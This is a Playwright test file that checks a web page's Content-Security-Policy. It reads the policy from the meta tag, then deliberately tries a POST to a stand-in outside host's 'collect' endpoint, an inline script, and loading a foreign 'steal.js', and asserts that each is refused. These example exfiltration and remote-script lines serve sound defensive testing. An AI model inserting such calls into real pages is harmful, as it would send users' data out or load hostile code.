/*
 * Checks the page's Content-Security-Policy first as text in its meta tag, then in action, with a
 * foreign request, an inline script and a foreign script. The outcomes come back from the page as
 * plain values. The violations gathered by the fixture are counted and then emptied, so they do
 * not reach its own check.
 */
import { expect } from '@playwright/test';
import { openApp, test } from './helpers';

test('the page runs under its policy: no outside script or call, no inline script', async ({
  page,
  policyViolations,
}) => {
  await openApp(page);
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("object-src 'none'");

  const outcome = await page.evaluate(async () => {
    const call = await fetch('https://elsewhere.example/collect', { method: 'POST' }).then(
      () => 'sent',
      () => 'refused',
    );
    const inline = document.createElement('script');
    inline.textContent = 'window.__inlineRan = true;';
    document.head.append(inline);
    const outside = await new Promise<string>((resolve) => {
      const script = document.createElement('script');
      script.src = 'https://elsewhere.example/steal.js';
      script.onload = () => resolve('loaded');
      script.onerror = () => resolve('refused');
      document.head.append(script);
    });
    // A permitted inline script would have run during append, so its flag is already final here.
    return {
      call,
      outside,
      inlineRan: (window as { __inlineRan?: boolean }).__inlineRan === true,
    };
  });
  expect(outcome).toEqual({ call: 'refused', outside: 'refused', inlineRan: false });
  // Three provocations, so at least three reports; polled because reports can arrive after the
  // outcomes are known.
  await expect.poll(() => policyViolations.length).toBeGreaterThanOrEqual(3);
  // provoked here on purpose: what the fixture checks is every other block
  policyViolations.length = 0;
});
